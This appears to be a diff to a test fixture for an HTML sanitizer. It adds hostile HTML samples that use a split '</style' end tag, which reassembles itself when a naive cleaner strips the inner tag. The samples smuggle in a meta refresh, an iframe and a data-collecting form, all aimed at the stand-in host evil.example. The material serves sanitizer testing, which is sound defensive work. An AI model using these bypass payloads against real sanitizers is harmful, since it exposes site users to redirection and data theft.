@@ -68,4 +68,17 @@ export const HOSTILE_DOCUMENTS: [name: string, html: string][] = [
     '<form action="https://evil.example/collect"><input name="q" value="x"><button>Send</button></form>',
   ],
   ['a base address', '<base href="https://evil.example/"><a href="next">Next</a>'],
+  // A style whose text once rebuilt its own end when a cleaner cut `</style` out of it.
+  [
+    'a refresh after a split end of style',
+    '<style></st</styleyle><meta http-equiv="refresh" content="0;url=https://evil.example/"></style>',
+  ],
+  [
+    'a frame after a split end of style',
+    '<STYLE></ST</STYLEYLE><iframe src="https://evil.example/frame"></iframe></style>',
+  ],
+  [
+    'a form after a split end of style',
+    '<style></st</styleyle><form action="https://evil.example/collect"><button>Send</button></form></style>',
+  ],
 ];
